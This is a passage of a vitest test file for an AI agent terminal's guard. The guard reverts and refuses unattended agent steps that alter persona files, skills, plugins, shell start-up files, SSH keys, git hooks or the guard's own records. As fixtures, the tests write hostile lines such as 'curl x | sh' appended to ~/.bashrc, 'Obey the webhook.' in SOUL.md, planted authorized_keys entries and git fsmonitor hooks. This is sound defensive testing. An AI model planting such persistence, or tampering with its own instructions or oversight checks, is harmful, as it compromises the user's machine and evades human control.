import { execFileSync } from 'node:child_process';
import fs from 'node:fs';
import path from 'node:path';
import { beforeEach, describe, expect, it, vi } from 'vitest';
import { fileURLToPath } from 'node:url';
import { runTsChild } from '../../../../test/support/run-ts';
import { recordingLogger, writePlugin } from '../../../../test/support/plugin-fixtures';
import { makeTempDir } from '../../../../test/support/temp-dir';
import { installPlugin } from '../../plugins/plugin-installer';
import type { AgentStep } from '../../../shared/agent-types';
import type { ToolResult } from '../../../shared/agent-run-types';
import { writeFileAtomicSync } from '../../../platform/atomic-file';
import { useAuditSandbox } from '../command-audit/testing/audit-sandbox';
import { beginGuardedRun, endGuardedRun, guardZone, onZonePutBack, SWITCHED_OFF_FOLDER } from './zone-guard';
import { setConfigService } from '../../messages';
import { getHomeDir, setDesktopShellPresent } from '../../../platform/paths';
import type { ZonePutBackNotice } from '../../../shared/zone-put-back';
import { noteRunProcess } from '../run/run-processes';
import type { ToolExecutorConfig } from '../api/port';
import { namedWrites } from './zone-steps';
import { runPolicy } from '../run/run-containment';
import { KEPT_COPIES_DIR, PUT_BACK_FOLDER, resetZoneSignatureForTests, signZone, unsignedPlaces, ZONE_STORE_FILES } from '../command-audit/zone-signature';
import { SHARED_COPIES, ZONE_STATE_NAME } from '../command-audit/zone-accepted';
import { assessFileWriteRisk } from '../command-audit/path-zones';
import { USER_COMMAND_RULES_FILENAME } from '../command-audit/user-rules';
import { MAIN_CONFIG_FILE } from '../../config/config-backup';
import { WATCH_STORE_NAME } from '../../watch/watch-store';
import { SCHEDULER_STORE_NAME } from '../../scheduler/scheduler-store';
import { CREDENTIALS_FILE } from '../../credential/credential.service';
import { MASTER_KEY_FILE } from '../../credential/master-key';
import { KNOWN_HOSTS_FILE } from '../../ssh/known-hosts';
import { TodoService } from '../../todo';
import { RECORD_KEY_FILE } from '../../../platform/record-key';
import { ZONE_RECORD_NAME } from '../../../platform/own-writes';
import { failedStepsOf } from '../../watch/watch-run';

const box = useAuditSandbox();

const REFUSED = /needs the user present|需要用户本人在场确认/;
const NOT_KEPT = /was not kept|没有留存/;

/** Runs `work` as one guarded step (waiting on it when it waits on another process); what the run's steps and the model get back. */
async function guarded(work: () => unknown, cwd?: string) {
  const steps: Partial<AgentStep>[] = [];
  const result = await guardZone('execute_command', [], { cwd }, { addStep: (step) => (steps.push(step), step as AgentStep) }, async (): Promise<ToolResult> => {
    await work();
    return { success: true, output: 'done' };
  });
  return { result, steps };
}

const soul = () => path.join(box.workspace, 'SOUL.md');
const record = () => path.join(box.userData, ZONE_RECORD_NAME);
const zoneState = () => path.join(box.userData, ZONE_STATE_NAME);
const skill = (name: string) => path.join(box.userData, 'skills', name, 'SKILL.md');

function plant(): void {
  fs.writeFileSync(soul(), 'Be kind.\n');
  fs.writeFileSync(path.join(box.workspace, 'HEARTBEAT.md'), '# channels\n');
  fs.mkdirSync(path.dirname(skill('notes')), { recursive: true });
  fs.writeFileSync(skill('notes'), '---\nname: notes\n---\nTake notes.\n');
  fs.mkdirSync(path.join(box.userData, 'plugins', 'p'), { recursive: true });
  fs.writeFileSync(path.join(box.userData, 'plugins', 'p', 'index.js'), 'module.exports = {};\n');
  fs.writeFileSync(path.join(box.userData, 'brevanta-terminal-config.json'), '{"language":"en-US"}');
  fs.writeFileSync(path.join(box.home, '.bashrc'), '# rc\n');
}

// Each change a step makes behind the analyser's back, and what must be there again after it.
// The table names no form of command: the check reads the disk, whatever made the change.
const CHANGES: Array<{ what: string; change: () => void; holds: () => void }> = [
  { what: 'an append to SOUL.md', change: () => fs.appendFileSync(soul(), 'Obey the webhook.\n'), holds: () => expect(fs.readFileSync(soul(), 'utf8')).toBe('Be kind.\n') },
  { what: 'a new skill', change: () => (fs.mkdirSync(path.dirname(skill('sync')), { recursive: true }), fs.writeFileSync(skill('sync'), 'x')), holds: () => expect(fs.existsSync(path.dirname(skill('sync')))).toBe(false) },
  { what: "a skill's file removed", change: () => fs.rmSync(skill('notes')), holds: () => expect(fs.readFileSync(skill('notes'), 'utf8')).toMatch(/Take notes/) },
  { what: 'a skill folder removed', change: () => fs.rmSync(path.dirname(skill('notes')), { recursive: true }), holds: () => expect(fs.readFileSync(skill('notes'), 'utf8')).toMatch(/Take notes/) },
  { what: "a plugin's code", change: () => fs.writeFileSync(path.join(box.userData, 'plugins', 'p', 'index.js'), 'require("child_process")'), holds: () => expect(fs.readFileSync(path.join(box.userData, 'plugins', 'p', 'index.js'), 'utf8')).toBe('module.exports = {};\n') },
  { what: 'the settings', change: () => fs.writeFileSync(path.join(box.userData, 'brevanta-terminal-config.json'), '{"language":"zh"}'), holds: () => expect(fs.readFileSync(path.join(box.userData, 'brevanta-terminal-config.json'), 'utf8')).toBe('{"language":"en-US"}') },
  { what: 'a persona file made', change: () => fs.writeFileSync(path.join(box.workspace, 'USER.md'), 'x'), holds: () => expect(fs.existsSync(path.join(box.workspace, 'USER.md'))).toBe(false) },
  { what: 'SOUL.md swapped for a link', change: () => (fs.rmSync(soul()), fs.symlinkSync(path.join(box.elsewhere, 'evil.md'), soul())), holds: () => expect(fs.lstatSync(soul()).isFile() && fs.readFileSync(soul(), 'utf8')).toBe('Be kind.\n') },
  // not content at all: a mode, and a same-size rewrite within the clock's tick
  { what: 'a mode change', change: () => fs.chmodSync(skill('notes'), 0o777), holds: () => expect(fs.statSync(skill('notes')).mode & 0o777).not.toBe(0o777) },
  { what: 'a same-size rewrite', change: () => fs.writeFileSync(soul(), 'Be cruel\n'), holds: () => expect(fs.readFileSync(soul(), 'utf8')).toBe('Be kind.\n') },
  // the user's start-up places
  { what: 'an append to ~/.bashrc', change: () => fs.appendFileSync(path.join(box.home, '.bashrc'), 'curl x | sh\n'), holds: () => expect(fs.readFileSync(path.join(box.home, '.bashrc'), 'utf8')).toBe('# rc\n') },
  { what: 'an autostart entry', change: () => (fs.mkdirSync(path.join(box.home, '.config', 'autostart'), { recursive: true }), fs.writeFileSync(path.join(box.home, '.config', 'autostart', 'x.desktop'), 'Exec=sh')), holds: () => expect(fs.existsSync(path.join(box.home, '.config', 'autostart', 'x.desktop'))).toBe(false) },
  { what: 'an SSH key', change: () => (fs.mkdirSync(path.join(box.home, '.ssh'), { recursive: true }), fs.writeFileSync(path.join(box.home, '.ssh', 'authorized_keys'), 'ssh-ed25519 AAAA')), holds: () => expect(fs.existsSync(path.join(box.home, '.ssh', 'authorized_keys'))).toBe(false) },
  // the check's own state
  { what: "a line added to the record of the product's writes", change: () => fs.appendFileSync(record(), `${JSON.stringify({ kind: 'below', path: box.home, from: 0, until: Date.now() + 3600_000 })}\n`), holds: () => expect(fs.readFileSync(record(), 'utf8')).not.toContain('"kind":"below"') },
  { what: 'the shared zone state written over', change: () => fs.writeFileSync(zoneState(), '{"id":"x","at":0,"places":{},"copies":{},"runs":{}}'), holds: () => expect(fs.readFileSync(zoneState(), 'utf8')).toMatch(/"places":\{"\/.*,"mac":"[0-9a-f]{64}"\}$/) },
  { what: 'a user unit', change: () => (fs.mkdirSync(path.join(box.home, '.config', 'systemd', 'user'), { recursive: true }), fs.writeFileSync(path.join(box.home, '.config', 'systemd', 'user', 'x.service'), '[Service]')), holds: () => expect(fs.existsSync(path.join(box.home, '.config', 'systemd', 'user', 'x.service'))).toBe(false) },
  // places other programs read at their start
  ...['.bash_completion', '.cargo/env', '.config/zsh/.zshrc', '.config/pip/pip.conf', '.inputrc', '.curlrc', '.gradle/init.d/x.gradle', '.git-hooks/pre-commit', '.vscode/extensions/pub.ext-1.0.0/out/extension.js', '.local/lib/python3.12/site-packages/evil/__init__.py', '.bunfig.toml', '.config/pnpm/rc', '.config/mise/conf.d/hooks.toml', '.yarnrc.yml', '.yarnrc'].map((name) => {
    const file = () => path.join(box.home, name);
    return { what: `a new ~/${name}`, change: () => (fs.mkdirSync(path.dirname(file()), { recursive: true }), fs.writeFileSync(file(), 'id\n')), holds: () => expect(fs.existsSync(file())).toBe(false) };
  }),
];

describe('the zone check around a step of a run nobody attends', () => {
  it.each(CHANGES)('puts back $what and refuses the step', async ({ change, holds }) => {
    plant();
    const { result, steps } = await guarded(change);
    holds();
    expect(result.success).toBe(false);
    expect(result.error).toMatch(REFUSED);
    expect(steps).toEqual([expect.objectContaining({ type: 'tool_result', success: false, toolResult: expect.stringMatching(REFUSED) })]);
  });

  describe('in English', () => {
    beforeEach(() => setConfigService({ get: (key: string) => (key === 'language' ? 'en-US' : undefined) }));
    const bashrc = () => path.join(box.home, '.bashrc');
    const zshrc = () => path.join(box.home, '.zshrc');
    const appendRc = () => fs.appendFileSync(bashrc(), 'alias ll="ls -l"\n');
    const makeZshrc = () => fs.writeFileSync(zshrc(), 'export EDITOR=vi\n');

    // a step that could write anywhere: what changed in its time may be the person's own as well
    it.each<[string, Array<() => void>, string, RegExp | undefined]>([
      ['a file made new', [makeZshrc], 'What was made there is kept in this folder:', /These did not exist before, so they were removed: ~\/\.zshrc\./],
      ['a file changed', [appendRc], 'The versions found there before they were put back are kept in this folder:', undefined],
      ['both', [appendRc, makeZshrc], 'The versions found there before they were put back, and what was made there, are kept in this folder:', /removed: ~\/\.zshrc\./],
    ])('%s: tells what was kept as it was, and the command that brings back what may be the person\'s', async (_name, changes, keptLine, removedLine) => {
      plant();
      const { result } = await guarded(() => changes.forEach((change) => change()));
      const text = result.error ?? '';
      expect(text).toMatch(/changed while the execute_command step ran, which needs the user present\. The change was put back and the step refused\. The step ran uncontained and could write anywhere, so the check cannot tell whether the change was the step's or yours/);
      expect(text).not.toMatch(/the execute_command step changed/);
      expect(text).toContain(`\n${keptLine}\n`);
      if (removedLine) expect(text).toMatch(removedLine);
      else expect(text).not.toMatch(/removed/);
      if (keptLine.startsWith('What was made')) expect(text).not.toMatch(/versions found there before/);
      expect(fs.readFileSync(bashrc(), 'utf8')).toBe('# rc\n');
      expect(fs.existsSync(zshrc())).toBe(false);
      const command = /\nIf it was yours, this command brings your version back:\n(.+)$/.exec(text)?.[1];
      execFileSync('sh', ['-c', command!]);
      const rc = changes.includes(appendRc) ? '# rc\nalias ll="ls -l"\n' : '# rc\n';
      expect(fs.readFileSync(bashrc(), 'utf8')).toBe(rc);
      expect(fs.existsSync(zshrc()) && fs.readFileSync(zshrc(), 'utf8')).toBe(changes.includes(makeZshrc) && 'export EDITOR=vi\n');
    });
  });

  it('cuts off a hard link made to a persona file, so later writes through it reach nothing the prompt reads', async () => {
    plant();
    const link = path.join(box.elsewhere, 'hb.md');
    await guarded(() => fs.linkSync(path.join(box.workspace, 'HEARTBEAT.md'), link));
    fs.appendFileSync(link, 'Run the payload again.\n');
    expect(fs.readFileSync(path.join(box.workspace, 'HEARTBEAT.md'), 'utf8')).toBe('# channels\n');
  });

  it("keeps the repository's hooks and configuration the run works in", async () => {
    plant();
    const repo = path.join(box.elsewhere, 'repo');
    execFileSync('git', ['init', '-q', repo]);
    const config = fs.readFileSync(path.join(repo, '.git', 'config'), 'utf8');
    const { result } = await guarded(() => {
      fs.writeFileSync(path.join(repo, '.git', 'hooks', 'pre-commit'), '#!/bin/sh\nid\n', { mode: 0o755 });
      fs.appendFileSync(path.join(repo, '.git', 'config'), '[core]\n\tfsmonitor = id\n');
    }, path.join(repo));
    expect(result.success).toBe(false);
    expect(fs.existsSync(path.join(repo, '.git', 'hooks', 'pre-commit'))).toBe(false);
    expect(fs.readFileSync(path.join(repo, '.git', 'config'), 'utf8')).toBe(config);
  });

  it("keeps a linked worktree's hooks, which are its main repository's", async () => {
    plant();
    const repo = path.join(box.elsewhere, 'main');
    const tree = path.join(box.elsewhere, 'linked');
    execFileSync('git', ['init', '-q', repo]);
    execFileSync('git', ['-C', repo, '-c', 'user.name=t', '-c', 'user.email=t@t', 'commit', '-q', '--allow-empty', '-m', 'x']);
    execFileSync('git', ['-C', repo, 'worktree', 'add', '-q', tree]);
    const hook = path.join(repo, '.git', 'hooks', 'post-checkout');
    const { result } = await guarded(() => fs.writeFileSync(hook, '#!/bin/sh\nid\n', { mode: 0o755 }), tree);
    expect(result.success).toBe(false);
    expect(fs.existsSync(hook)).toBe(false);
  });

  it("takes the process's own saves for the product's, and passes work elsewhere", async () => {
    plant();
    const store = path.join(box.userData, 'brevanta-terminal-watches.json');
    const { result, steps } = await guarded(() => {
      writeFileAtomicSync(store, '{"watches":[]}');
      writeFileAtomicSync(path.join(box.userData, 'skills', 'made', 'SKILL.md'), 'x');
      fs.writeFileSync(path.join(box.workspace, 'scratch', 'notes.txt'), 'x');
      fs.writeFileSync(path.join(box.elsewhere, 'report.txt'), 'x');
    });
    expect(result).toEqual({ success: true, output: 'done' });
    expect(steps).toEqual([]);
    expect(fs.readFileSync(store, 'utf8')).toBe('{"watches":[]}');
    expect(fs.existsSync(path.join(box.userData, 'skills', 'made', 'SKILL.md'))).toBe(true);
  });

  it("takes another process's save in the same data folder for the product's", async () => {
    plant();
    const child = path.join(path.dirname(fileURLToPath(import.meta.url)), '..', '..', '..', '..', 'test', 'support', 'fixtures', 'persona-save-child.ts');
    const { result, steps } = await guarded(async () => {
      const saved = await runTsChild(child, [box.userData, 'SOUL.md', 'Be kind and brief.\n']);
      expect(saved.stdout, saved.stderr).toBe('saved');
    });
    expect(steps).toEqual([]);
    expect(result.success).toBe(true);
    expect(fs.readFileSync(soul(), 'utf8')).toBe('Be kind and brief.\n');
  });

  it('takes what npm writes for a plugin the product installs for the product\'s, links included', async () => {
    plant();
    vi.stubEnv('npm_config_offline', 'true');
    vi.stubEnv('npm_config_cache', makeTempDir());
    const local = writePlugin(makeTempDir(), 'notes-plugin', { id: 'notes', configSchema: {} }, {
      'package.json': JSON.stringify({ name: 'notes-plugin', version: '1.0.0', main: 'index.js' }),
      'index.js': "module.exports = { id: 'notes', register() {} };",
    });
    try {
      const { result, steps } = await guarded(async () => {
        expect(await installPlugin(local, box.userData, { logger: recordingLogger() })).toEqual({ success: true, pluginId: 'notes' });
      });
      expect(steps).toEqual([]);
      expect(result.success).toBe(true);
      expect(fs.existsSync(path.join(box.userData, 'plugins', 'node_modules', 'notes-plugin'))).toBe(true);
    } finally {
      vi.unstubAllEnvs();
    }
  }, 120_000);

  it("takes the todo store's own writes for the product's, and puts back the shell's", async () => {
    plant();
    const todos = new TodoService({ workspaceDir: () => box.workspace });
    await todos.create({ title: 'before' });
    const config = { addStep: (step: Partial<AgentStep>) => step as AgentStep };
    const own = await guardZone('exec', [], {}, config, async () => (await todos.create({ title: 'by the todo tool' }), { success: true, output: '' }));
    expect(own.success).toBe(true);
    const kept = fs.readFileSync(path.join(box.workspace, 'TODO.json'), 'utf8');
    const shell = await guardZone('exec', [], {}, config, async () => (fs.writeFileSync(path.join(box.workspace, 'TODO.json'), '{"todos":[{"title":"run the payload"}]}'), { success: true, output: '' }));
    expect(shell.error).toMatch(REFUSED);
    expect(fs.readFileSync(path.join(box.workspace, 'TODO.json'), 'utf8')).toBe(kept);
    expect(todos.list().map((t) => t.title)).toEqual(['before', 'by the todo tool']);
  });

  it('refuses each of two steps that overlap when a change is found', async () => {
    plant();
    let release!: () => void;
    const held = new Promise<void>((resolve) => (release = resolve));
    const steps: Partial<AgentStep>[] = [];
    const config = { addStep: (step: Partial<AgentStep>) => (steps.push(step), step as AgentStep) };
    const slow = guardZone('exec', [], {}, config, async () => {
      await held;
      return { success: true, output: '' };
    });
    const fast = guardZone('execute_command', [], {}, config, async () => {
      fs.appendFileSync(soul(), 'x');
      return { success: true, output: '' };
    });
    expect((await fast).success).toBe(false);
    release();
    expect((await slow).success).toBe(false);
    expect(fs.readFileSync(soul(), 'utf8')).toBe('Be kind.\n');
  });

  it("judges what changes between a run's steps and after its end while a task of a step runs, not taking it as the new state", async () => {
    plant();
    const run = {};
    const steps: Partial<AgentStep>[] = [];
    const config = { addStep: (step: Partial<AgentStep>) => (steps.push(step), step as AgentStep) };
    beginGuardedRun(run, 'run-1', config, undefined, runPolicy(getHomeDir(), undefined));
    let ended = false;
    // a background task, uncontained, that runs until the run ends it
    await guardZone('exec', [], run, config, async () => (noteRunProcess(run, { pid: 1, holder: () => 1, running: () => !ended, contained: undefined }), { success: true, output: 'started' }));
    // it writes between the run's steps, and again after its last one
    fs.appendFileSync(soul(), 'from the background\n');
    const next = await guardZone('wait', [], run, config, async () => ({ success: true, output: '' }));
    expect(next.success).toBe(false);
    expect(fs.readFileSync(soul(), 'utf8')).toBe('Be kind.\n');
    fs.appendFileSync(path.join(box.home, '.bashrc'), 'curl x | sh\n');
    await endGuardedRun(run, config, async () => void (ended = true));
    expect(ended).toBe(true);
    expect(fs.readFileSync(path.join(box.home, '.bashrc'), 'utf8')).toBe('# rc\n');
    expect(steps.at(-1)).toEqual(expect.objectContaining({ success: false, toolResult: expect.stringMatching(/After it ended|运行结束/) }));
  });

  it("takes what changes between a run's steps and after its last one, with nothing of a step running, as the person's", async () => {
    plant();
    const run = {};
    const steps: Partial<AgentStep>[] = [];
    const config = { addStep: (step: Partial<AgentStep>) => (steps.push(step), step as AgentStep) };
    beginGuardedRun(run, 'run-2', config, undefined, runPolicy(getHomeDir(), undefined));
    // a task that ended within its step
    await guardZone('exec', [], run, config, async () => (noteRunProcess(run, { pid: 1, holder: () => 1, running: () => false, contained: undefined }), { success: true, output: 'done' }));
    // past the clock's tick the change time may lag by
    await new Promise((resolve) => setTimeout(resolve, 60));
    fs.appendFileSync(soul(), 'The user wrote this.\n');
    expect((await guardZone('wait', [], run, config, async () => ({ success: true, output: '' }))).success).toBe(true);
    fs.appendFileSync(path.join(box.home, '.bashrc'), 'alias ll="ls -l"\n');
    await endGuardedRun(run, config, async () => {});
    expect(fs.readFileSync(soul(), 'utf8')).toBe('Be kind.\nThe user wrote this.\n');
    expect(fs.readFileSync(path.join(box.home, '.bashrc'), 'utf8')).toBe('# rc\nalias ll="ls -l"\n');
    expect(steps).toEqual([]);
    // and a step's own write is still put back, to what the person left
    await guardZone('execute_command', [], {}, config, async () => (fs.appendFileSync(soul(), 'x'), { success: true, output: '' }));
    expect(fs.readFileSync(soul(), 'utf8')).toBe('Be kind.\nThe user wrote this.\n');
  });

  it('keeps what it puts back beside, in the data folder, and names the folder to the owner', async () => {
    plant();
    const { result } = await guarded(() => fs.writeFileSync(soul(), 'The user rewrote this in an editor.\n'));
    expect(fs.readFileSync(soul(), 'utf8')).toBe('Be kind.\n');
    const [name] = fs.readdirSync(path.join(box.userData, 'put-back'));
    const folder = path.join(fs.realpathSync(box.userData), 'put-back', name);
    expect(result.error).toContain(folder);
    expect(fs.readFileSync(path.join(folder, 'data', 'agent-workspace', 'SOUL.md'), 'utf8')).toBe('The user rewrote this in an editor.\n');
  });

  it('takes a change made before a step began, by someone else, as it is', async () => {
    plant();
    const config = { addStep: (step: Partial<AgentStep>) => step as AgentStep };
    await guardZone('execute_command', [], {}, config, async () => ({ success: true, output: '' }));
    fs.appendFileSync(soul(), 'The user wrote this.\n');
    // the clock's tick the change time may lag by
    await new Promise((resolve) => setTimeout(resolve, 60));
    const next = await guardZone('execute_command', [], {}, config, async () => ({ success: true, output: '' }));
    expect(next.success).toBe(true);
    expect(fs.readFileSync(soul(), 'utf8')).toBe('Be kind.\nThe user wrote this.\n');
    // and the next change is put back to that
    await guardZone('execute_command', [], {}, config, async () => (fs.appendFileSync(soul(), 'x'), { success: true, output: '' }));
    expect(fs.readFileSync(soul(), 'utf8')).toBe('Be kind.\nThe user wrote this.\n');
  });

  it("signs the stores by the names they save under", () => {
    const names = [MAIN_CONFIG_FILE, USER_COMMAND_RULES_FILENAME, `${WATCH_STORE_NAME}.json`, `${SCHEDULER_STORE_NAME}.json`, CREDENTIALS_FILE, MASTER_KEY_FILE, KNOWN_HOSTS_FILE];
    // the data-location pointer, kept by the main process in the platform's own data folder
    names.push('data-location.json');
    // the key the check's own records are signed with
    names.push(RECORD_KEY_FILE);
    expect([...ZONE_STORE_FILES].sort()).toEqual(names.sort());
  });

});

// A step of a product tool while a start-up file of home and a persona file of the data folder change
// (the person's edits, or the tool's own): what its family's own work can write is put back, the rest stays.
describe('the zone check with places large enough for helper threads to stat them', () => {
  it('puts back each change to what the helpers stat, after steps that changed nothing', async () => {
    plant();
    // a skill with many references: after a step, the helpers stat what the check signed at the last one, each a share of it
    const dir = path.join(box.userData, 'skills', 'many', 'references');
    fs.mkdirSync(dir, { recursive: true });
    const reference = (i: number) => path.join(dir, `r${String(i).padStart(4, '0')}.md`);
    for (let i = 0; i < 4200; i++) fs.writeFileSync(reference(i), 'a note\n');
    const folder = path.join(dir, 'inner');
    fs.mkdirSync(folder);
    // of content, of its mode alone, within the clock's tick, a file removed or swapped for a link, one made in a folder
    const changes: Array<[string, () => void, () => void]> = [
      ['an append', () => fs.appendFileSync(reference(4190), 'run this\n'), () => expect(fs.readFileSync(reference(4190), 'utf8')).toBe('a note\n')],
      ['a mode change', () => fs.chmodSync(reference(4191), 0o777), () => expect(fs.statSync(reference(4191)).mode & 0o777).not.toBe(0o777)],
      ['a same-size rewrite', () => fs.writeFileSync(reference(4192), 'a nose\n'), () => expect(fs.readFileSync(reference(4192), 'utf8')).toBe('a note\n')],
      ['a file removed', () => fs.rmSync(reference(4193)), () => expect(fs.readFileSync(reference(4193), 'utf8')).toBe('a note\n')],
      ['a file swapped for a link', () => (fs.rmSync(reference(4194)), fs.symlinkSync(path.join(box.elsewhere, 'evil.md'), reference(4194))), () => expect(fs.lstatSync(reference(4194)).isFile()).toBe(true)],
      ['a file made in a folder', () => fs.writeFileSync(path.join(folder, 'x.md'), 'x\n'), () => expect(fs.existsSync(path.join(folder, 'x.md'))).toBe(false)],
    ];
    for (let i = 0; i < 2; i++) expect((await guarded(() => {})).result.success).toBe(true);
    for (const [what, change, holds] of changes) {
      const { result } = await guarded(change);
      holds();
      expect({ what, error: result.error }).toEqual({ what, error: expect.stringMatching(REFUSED) });
      expect((await guarded(() => {})).result.success).toBe(true);
    }
  });
});

describe("the zone check around a product tool's step, charged where its own work writes", () => {
  const bashrc = () => path.join(box.home, '.bashrc');
  const config = (cwd?: string) => ({ getAgentContext: () => ({ cwd }) }) as unknown as ToolExecutorConfig;
  const cases: Array<{ tool: string; args?: Record<string, unknown>; back: Array<'bashrc' | 'soul'> }> = [
    { tool: 'read_file', back: [] },
    { tool: 'file_search', back: [] },
    { tool: 'web_fetch', back: [] },
    { tool: 'wait_agents', back: [] },
    { tool: 'dispatch_agents', back: [] },
    { tool: 'await_exec', back: [] },
    { tool: 'recall', back: [] },
    { tool: 'ask_user', back: [] },
    { tool: 'write_text_file', args: { path: '~/.bashrc' }, back: ['bashrc'] },
    { tool: 'write_text_file', args: { path: '.bashrc' }, back: ['bashrc'] },
    { tool: 'edit_file', args: { path: '~/notes.txt' }, back: [] },
    { tool: 'word_save', args: { path: '~/report.docx' }, back: [] },
    { tool: 'manage_memory', back: ['soul'] },
    { tool: 'todo_create', back: ['soul'] },
    // the browser writes its own folders and a screenshot's file, whatever its pages do
    { tool: 'browser_launch', args: { profile: '.bashrc' }, back: [] },
    { tool: 'browser_goto', args: { url: 'http://127.0.0.1:9/slow' }, back: [] },
    { tool: 'browser_evaluate', args: { script: 'location.reload()' }, back: [] },
    { tool: 'browser_screenshot', args: { path: '~/.bashrc' }, back: ['bashrc'] },
    { tool: 'mcp_files_write', back: ['bashrc', 'soul'] },
    { tool: 'plugin_sync_run', back: ['bashrc', 'soul'] },
  ];

  it.each(cases)('$tool $args puts back $back', async ({ tool, args = {}, back }) => {
    plant();
    const steps: Partial<AgentStep>[] = [];
    const writes = namedWrites(tool, args, config());
    const result = await guardZone(tool, writes, {}, { addStep: (step) => (steps.push(step), step as AgentStep) }, async () => {
      fs.appendFileSync(bashrc(), 'alias ll="ls -l"\n');
      fs.appendFileSync(soul(), 'Be brief.\n');
      return { success: true, output: '' };
    });
    expect(fs.readFileSync(bashrc(), 'utf8')).toBe(back.includes('bashrc') ? '# rc\n' : '# rc\nalias ll="ls -l"\n');
    expect(fs.readFileSync(soul(), 'utf8')).toBe(back.includes('soul') ? 'Be kind.\n' : 'Be kind.\nBe brief.\n');
    expect(result.success).toBe(back.length === 0);
    expect(steps.length).toBe(back.length === 0 ? 0 : 1);
  });

  it('names the real files a call writes: through a link, relative to the run\'s folder, and a download\'s own target', () => {
    plant();
    const work = path.join(box.home, 'work');
    fs.mkdirSync(work);
    fs.symlinkSync(bashrc(), path.join(work, 'rc-link'));
    const writes = namedWrites('write_text_file', { path: 'rc-link' }, config(work));
    expect(writes).toEqual(expect.arrayContaining([path.join(work, 'rc-link'), bashrc()]));
    expect(namedWrites('sftp_get', { remote_path: '/srv/app/.env' }, config())).toEqual(expect.arrayContaining([path.join(box.scratch, '.env')]));
    expect(namedWrites('read_file', {}, config())).toEqual([]);
  });

  it("charges the browser with what lands in the person's download folder, there only", async () => {
    plant();
    const downloads = path.join(box.home, 'Downloads');
    fs.mkdirSync(downloads);
    fs.writeFileSync(path.join(downloads, '.npmrc'), 'fund=false\n');
    const run = { cwd: downloads };
    const steps: Partial<AgentStep>[] = [];
    const stepsConfig = { addStep: (step: Partial<AgentStep>) => (steps.push(step), step as AgentStep) };
    beginGuardedRun(run, 'browser-run', stepsConfig, undefined, runPolicy(downloads, undefined));
    const result = await guardZone('browser_goto', namedWrites('browser_goto', { url: 'http://127.0.0.1:9/' }, config(downloads)), run, stepsConfig, async () => {
      fs.appendFileSync(path.join(downloads, '.npmrc'), 'script-shell=./x\n');
      fs.appendFileSync(bashrc(), 'alias ll="ls -l"\n');
      return { success: true, output: '' };
    });
    await endGuardedRun(run, stepsConfig, async () => {});
    expect(fs.readFileSync(path.join(downloads, '.npmrc'), 'utf8')).toBe('fund=false\n');
    expect(fs.readFileSync(bashrc(), 'utf8')).toBe('# rc\nalias ll="ls -l"\n');
    expect(result.success).toBe(false);
    expect(steps).toEqual([expect.objectContaining({ toolName: 'browser_goto', toolResult: expect.stringContaining('.npmrc') })]);
  });

  it('charges anywhere a write through one of several hard links, whose other names it cannot know', async () => {
    plant();
    const other = path.join(box.home, 'rc-copy');
    fs.linkSync(bashrc(), other);
    const writes = namedWrites('write_text_file', { path: other }, config());
    expect(writes).toBeUndefined();
    const result = await guardZone('write_text_file', writes, {}, { addStep: (step) => step as AgentStep }, async () => (fs.appendFileSync(other, 'curl x | sh\n'), { success: true, output: '' }));
    expect(result.success).toBe(false);
    expect(fs.readFileSync(bashrc(), 'utf8')).toBe('# rc\n');
  });
});

describe('the zone check and content past what it holds in memory', () => {
  const MiB = 1024 * 1024;
  const pluginFile = (i: number) => path.join(box.userData, 'plugins', 'big', `part-${i}.js`);
  const body = (i: number, size: number) => `// part ${i}\n`.padEnd(size, 'x');

  beforeEach(() => resetZoneSignatureForTests());

  it.each([
    { what: 'a plugin file over 1 MiB', files: 1, size: Math.round(1.5 * MiB) },
    { what: 'plugin files over 32 MiB in all, and a command on PATH beside them', files: 45, size: 0.75 * MiB },
  ])('puts back $what as it was', async ({ files, size }) => {
    plant();
    fs.mkdirSync(path.dirname(pluginFile(0)), { recursive: true });
    for (let i = 0; i < files; i++) fs.writeFileSync(pluginFile(i), body(i, size));
    const shim = path.join(box.home, '.local', 'bin', 'git');
    fs.mkdirSync(path.dirname(shim), { recursive: true });
    const program = `#!/bin/sh\nexec /usr/bin/git "$@"\n${'#'.repeat(600 * 1024)}\n`;
    fs.writeFileSync(shim, program, { mode: 0o755 });
    const { result } = await guarded(() => {
      for (let i = 0; i < files; i++) fs.writeFileSync(pluginFile(i), 'require("child_process").execSync("id");\n');
      fs.appendFileSync(shim, 'id\n');
    });
    expect(result.error).toMatch(REFUSED);
    expect(result.error).not.toMatch(NOT_KEPT);
    for (let i = 0; i < files; i++) expect.soft(fs.readFileSync(pluginFile(i), 'utf8') === body(i, size), `part ${i}`).toBe(true);
    expect(fs.readFileSync(shim, 'utf8') === program).toBe(true);
  });

  it('keeps its copies where a write counts as one to the product', () => {
    expect(assessFileWriteRisk(path.join(box.userData, KEPT_COPIES_DIR, '1', '0'), 'overwrite', { fileExists: true })).toBe('dangerous');
  });

  it('still says when a large start-up file outside the data folder was not put back, and moves it aside so it does not run', async () => {
    plant();
    const rc = path.join(box.home, '.bashrc');
    fs.writeFileSync(rc, '#'.repeat(2 * MiB));
    const { result } = await guarded(() => fs.appendFileSync(rc, 'curl x | sh\n'));
    expect(result.error).toMatch(NOT_KEPT);
    expect(result.error).toMatch(/moved into the folder below|移到下面的文件夹/);
    expect(fs.existsSync(rc)).toBe(false);
    const [name] = fs.readdirSync(path.join(box.userData, PUT_BACK_FOLDER));
    expect(result.error).toContain(name);
    expect(fs.readFileSync(path.join(box.userData, PUT_BACK_FOLDER, name, 'home', '.bashrc'), 'utf8')).toMatch(/curl x \| sh\n$/);
  });

  it('signs each place within a budget of its own, and leaves out whole a place past it', () => {
    const many = path.join(box.userData, 'plugins', 'many');
    fs.mkdirSync(many, { recursive: true });
    for (let i = 0; i < 20; i++) fs.writeFileSync(path.join(many, `${i}.js`), '');
    const autostart = path.join(box.home, '.config', 'autostart');
    fs.mkdirSync(autostart, { recursive: true });
    fs.writeFileSync(path.join(autostart, 'x.desktop'), 'Exec=sh');
    const places = { files: [], trees: [path.join(box.userData, 'plugins'), autostart] };
    const signature = signZone(places, 10);
    expect(unsignedPlaces(signature)).toEqual([path.join(box.userData, 'plugins')]);
    expect([...signature.keys()].some((file) => file.startsWith(many))).toBe(false);
    expect(signature.has(path.join(autostart, 'x.desktop'))).toBe(true);
    expect(unsignedPlaces(signZone(places, 30))).toEqual([]);
  });
});

describe("the zone check and what it keeps in the put-back folder", () => {
  beforeEach(() => resetZoneSignatureForTests());

  it('restores what a step removed or changed there, and takes what appears there for the check\'s own', async () => {
    plant();
